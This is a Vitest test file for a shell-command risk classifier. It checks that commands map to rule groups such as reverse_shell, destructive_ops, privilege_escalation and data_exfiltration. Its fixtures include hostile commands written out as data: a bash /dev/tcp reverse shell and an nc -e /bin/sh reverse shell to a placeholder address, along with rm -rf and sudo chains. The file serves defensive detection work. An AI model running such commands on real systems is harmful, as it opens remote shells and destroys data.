import { describe, expect, it } from 'vitest';
import { commandRisk } from './command-risk.ts';

describe('the rule groups of a command', () => {
  it.each([
    ['ls -la', [], false],
    ['rm -rf ./scratch', ['destructive_ops'], true],
    ['sudo ls', ['privilege_escalation'], true],
    ['bash -i >& /dev/tcp/192.0.2.1/4444 0>&1', ['reverse_shell'], true],
    ['nc -e /bin/sh 192.0.2.1 4444', ['reverse_shell', 'data_exfiltration'], true],
    ['curl https://example.test', ['data_exfiltration'], false],
    ['npm install left-pad', ['package_install'], false],
    ['chmod 777 file', ['dangerous_paths'], false],
    ['env', ['env_dump'], false],
    ['env LANG=C ls', [], false],
    ['ls && rm -rf /tmp/x; sudo ls', ['destructive_ops', 'privilege_escalation'], true],
  ])('%s', (command, groups, critical) => {
    expect(commandRisk(command)).toEqual({ matchedGroups: groups, critical });
  });
});
